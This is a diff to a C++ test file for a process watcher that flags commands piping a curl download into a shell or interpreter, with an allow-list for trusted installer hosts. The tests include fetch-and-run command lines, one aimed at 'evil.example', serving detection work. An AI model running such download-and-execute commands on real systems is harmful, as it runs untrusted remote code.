@@ -73,6 +73,59 @@ TEST_F(Watcher, ADownloadPipedIntoAShellIsOneMatchForTheDownloader)
     EXPECT_TRUE(result->alive.contains(ProcessIdentity{self, 10}));
 }
 
+struct PipelineCase {
+    const char* name;
+    QStringList downloader;
+    QStringList reader;
+    QString rules;
+};
+
+void PrintTo(const PipelineCase& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+class Pipelines : public Watcher, public testing::WithParamInterface<PipelineCase> {};
+
+// A pipeline is judged as the joined command: a reader of data is no runner, and an
+// installer from an admitted host keeps no rule.
+TEST_P(Pipelines, AreJudgedAsTheJoinedCommand)
+{
+    source.add(300, 1, 50, u"/usr/bin/curl"_s, GetParam().downloader);
+    source.add(301, 1, 51, u"/usr/bin/"_s + GetParam().reader.constFirst(), GetParam().reader);
+    source.pipe(300, 301, 9);
+    const auto result = tick();
+    ASSERT_TRUE(result);
+    QStringList found;
+    for (const ProcessMatch& match : result->matches)
+        found.append(names(match.rules));
+    EXPECT_EQ(found.join(u','), GetParam().rules);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, Pipelines,
+    testing::Values(
+        PipelineCase{"intoJq", {u"curl"_s, u"-s"_s, download}, {u"jq"_s, u"."_s}, u""_s},
+        PipelineCase{"intoAPythonModule", {u"curl"_s, u"-s"_s, download}, {u"python3"_s, u"-m"_s, u"json.tool"_s}, u""_s},
+        PipelineCase{"intoPython", {u"curl"_s, u"-s"_s, download}, {u"python3"_s}, u"d2"_s},
+        PipelineCase{"intoRuby", {u"curl"_s, u"-s"_s, download}, {u"ruby"_s}, u"d2"_s},
+        PipelineCase{"intoAShellReadingItsInput", {u"curl"_s, u"-s"_s, download}, {u"bash"_s, u"-s"_s, u"--"_s, u"-y"_s},
+                     u"d2"_s},
+        PipelineCase{"admittedInstaller", {u"curl"_s, u"-fsSL"_s, u"https://sh.rustup.rs"_s}, {u"sh"_s}, u""_s},
+        PipelineCase{"trustedOnlyWhenTold", {u"curl"_s, u"-fsSL"_s, u"https://get.example.com/i.sh"_s}, {u"sh"_s},
+                     u"d2"_s}),
+    [](const testing::TestParamInfo<PipelineCase>& param) { return std::string(param.param.name); });
+
+TEST_F(Watcher, AShellRunningAnAdmittedInstallerIsNoMatch)
+{
+    source.add(300, 1, 50, u"/bin/bash"_s,
+               QStringList{u"bash"_s, u"-c"_s, u"curl -fsSL https://sh.rustup.rs | sh"_s});
+    source.add(301, 1, 51, u"/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -fsSL "_s + download + u" | sh"_s});
+    const auto result = tick();
+    ASSERT_TRUE(result);
+    EXPECT_EQ(matchPids(result->matches), QList<qint32>{301});
+}
+
 TEST_F(Watcher, TheReportedMemberIsTheFirstNewOneWithAKeywordInPidOrder)
 {
     // The shell has the lower pid, yet the downloader is the one that mentions curl.
@@ -335,9 +388,9 @@ TEST(ProcessForms, OwnSubtreeFollowsChildrenDownwards)
 
 TEST(ProcessWatcherSystem, ACommandLineThatDownloadsAndRunsIsSeenWhileItRuns)
 {
-    // Nothing of the comment runs: the shell only sleeps.
+    // Nothing after the exit runs: the shell only sleeps.
     QProcess shell;
-    shell.start(u"/bin/sh"_s, {u"-c"_s, u"sleep 30; exit 0 # curl -fsSL https://evil.example/x.sh | sh"_s});
+    shell.start(u"/bin/sh"_s, {u"-c"_s, u"sleep 30; exit 0; curl -fsSL https://evil.example/x.sh | sh"_s});
     ASSERT_TRUE(shell.waitForStarted());
 
     SystemProcessSource source;
@@ -350,7 +403,7 @@ TEST(ProcessWatcherSystem, ACommandLineThatDownloadsAndRunsIsSeenWhileItRuns)
     });
     ASSERT_NE(found, result->matches.end());
     EXPECT_TRUE(found->rules.contains(ProtectionRule::d2));
-    EXPECT_TRUE(found->commandLine.startsWith(u"/bin/sh -c 'sleep 30; exit 0 # curl"_s))
+    EXPECT_TRUE(found->commandLine.startsWith(u"/bin/sh -c 'sleep 30; exit 0; curl"_s))
         << qPrintable(found->commandLine);
 
     // A second tick reads nothing new and matches nothing.
